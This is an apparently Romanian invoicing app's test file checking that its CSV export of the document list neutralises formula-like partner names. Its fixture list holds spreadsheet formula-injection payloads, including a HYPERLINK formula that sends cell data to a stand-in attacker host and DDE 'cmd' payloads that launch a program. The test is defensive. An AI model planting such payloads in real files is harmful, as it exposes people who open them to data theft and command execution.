import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import { mailSendHandlers } from '../main/mail-handlers.js';
import { dialogShell, shellContext } from '../../test/fixtures/dialog-shell.js';
import { docsWorld, invoice, partner } from '../../test/fixtures/docs.js';

/** The cells of a CSV text as a spreadsheet reads them: semicolons, quoted fields with doubled quotes. */
function readCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  const body = text.replace(/^\uFEFF/, '');
  const endCell = () => {
    row.push(cell);
    cell = '';
  };
  for (let i = 0; i < body.length; i++) {
    const ch = body[i]!;
    if (quoted && ch === '"' && body[i + 1] === '"') {
      cell += '"';
      i++;
    } else if (ch === '"') quoted = !quoted;
    else if (quoted) cell += ch;
    else if (ch === ';') endCell();
    else if (ch === '\r' && body[i + 1] === '\n') {
      endCell();
      rows.push(row);
      row = [];
      i++;
    } else cell += ch;
  }
  return rows;
}

describe('the CSV export of the document list', () => {
  // partner names that a spreadsheet would run as formulas, and names that only look close
  const NAMES: [string, string][] = [
    ['=HYPERLINK("http://atacator.example/?d="&A1;"Click")', `'=HYPERLINK("http://atacator.example/?d="&A1;"Click")`],
    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ['-2+3+cmd|x', "'-2+3+cmd|x"],
    ['@SUM(1+1)*cmd|x', "'@SUM(1+1)*cmd|x"],
    ['Ana-Maria = Comerț SRL', 'Ana-Maria = Comerț SRL'],
    ["'Ghilimele' SRL", "'Ghilimele' SRL"],
  ];

  it('neutralises every text cell that starts like a formula and keeps amounts as numbers, read back from the saved file', async () => {
    const { db, t, to } = await docsWorld();
    for (const [i, [name]] of NAMES.entries()) {
      const partnerId = partner(db, to.entity_id, { type: 'pf', cui: '', name });
      await invoice(t, { entity_id: to.entity_id, partner_id: partnerId }, { issue_date: `2026-03-${String(10 + i)}` });
    }
    const shell = dialogShell();
    const path = join(shell.folders.userData, 'lista.csv');
    shell.answers.save.push(path);
    await mailSendHandlers['doc.export'](db, { entity_id: to.entity_id, format: 'csv' }, shellContext(shell));

    const [header, ...rows] = readCsv(readFileSync(path, 'utf8'));
    const col = (title: string) => header!.indexOf(title);
    const byName = new Map(rows.map((r) => [r[col('Partener')]!, r]));
    for (const [name, cell] of NAMES) {
      expect(byName.has(cell), `${name} → ${cell}`).toBe(true);
      expect(byName.get(cell)![col('Rest de plată')]).toBe('121,00');
    }
  });
});
